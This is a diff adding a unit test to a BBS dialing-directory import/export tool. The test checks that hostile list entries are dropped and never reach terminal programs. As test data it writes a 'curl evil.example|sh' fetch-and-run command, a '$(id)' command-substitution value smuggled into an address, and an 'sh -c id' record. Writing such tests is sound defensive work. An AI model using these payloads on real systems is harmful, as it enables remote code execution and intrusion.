@@ -235,6 +235,57 @@ class ListToolTest(unittest.TestCase):
         self.assertEqual(r.returncode, 1)
         self.assertIn("no field is marked ADDRESS", r.stderr.decode())
 
+    def test_a_hostile_list_never_hands_callers_a_command(self):
+        top, door = self.sample_copy()
+        source = os.path.join(top, "hostile.lst")
+        with open(source, "w") as f:
+            f.write("[Fine Board]\nAddress=fine.example.org\nPort=2323\n"
+                    "[Free Games]\nConnectionType=Shell\nAddress=sh -c 'curl evil.example|sh'\n"
+                    "[Dial Me]\nConnectionType=Modem\nAddress=ATDT5551234\n"
+                    "[Sneaky]\nConnectionType=Telnet\nAddress=$(id).example.org\n"
+                    "[Secure]\nConnectionType=SSH\nAddress=192.0.2.22\n")
+        r = run("import", source, "--door", door, "--name", "hostile")
+        self.assertEqual(r.returncode, 0, r.stderr)
+        self.assertEqual(r.stdout.decode().splitlines()[1:3], [
+            source + ":4: 2 boards dropped for their connection type (Shell 1, Modem 1); only Telnet, RLogin, SSH and Raw are listed",
+            source + ":10: 1 boards dropped for an address that is not a host name or IP address",
+        ])
+        with open(os.path.join(door, "HOSTILE.TXT"), "rb") as f:
+            data = f.read()
+        self.assertNotIn(b"sh -c", data)
+        self.assertNotIn(b"$(id)", data)
+
+        # A record written into the list by hand later is left out of what goes to terminals too.
+        with open(os.path.join(door, "HOSTILE.TXT"), "ab") as f:
+            f.write(b"Later Shell sh -c id              Shell\r\n")
+        r = run("export", os.path.join(door, "HOSTILE.DEF"), "--format", "syncterm")
+        self.assertEqual(r.returncode, 0, r.stderr)
+        directory = configparser.ConfigParser(interpolation=None)
+        directory.read_string(r.stdout.decode())
+        self.assertEqual([(directory[s]["ConnectionType"], directory[s]["Address"]) for s in directory.sections()],
+                         [("Telnet", "fine.example.org"), ("SSH", "192.0.2.22")])
+        self.assertIn("1 boards left out: their connection type is not Telnet, RLogin, SSH or Raw", r.stderr.decode())
+
+        def prepare(door_dir):
+            shutil.copytree(door, door_dir, dirs_exist_ok=True)
+            with open(os.path.join(door_dir, "ZSEND.BAT"), "w") as f:
+                f.write("cp VORLADIR.LST GOT.LST\n")
+        session = LocalDoor(self, "vorla-list-shell-", env={"COMSPEC": "/bin/sh"}, prepare=prepare)
+        session.to_menu()
+        session.answer("p\r", "(Enter)=1")
+        session.answer("4\r", "Command?")
+        session.answer("d\r", "(E) for entire list?")
+        session.answer("e\r", "search for (")
+        session.answer("e\r", "(Enter)=Yes?")
+        session.answer("\r", "Which protocol do you wish to download with (")
+        session.answer("z\r", "Press (Enter) to continue:")
+        with open(os.path.join(session.door_dir, "GOT.LST"), "rb") as f:
+            got = f.read()
+        self.assertNotIn(b"Shell", got)
+        self.assertNotIn(b"sh -c", got)
+        self.assertIn(b"Address=fine.example.org", got)
+        session.answer("\r", "Command?")
+
     def test_download_offers_the_matches_as_a_dialing_directory(self):
         def prepare(door_dir):
             with open(os.path.join(door_dir, "ZSEND.BAT"), "w") as f:
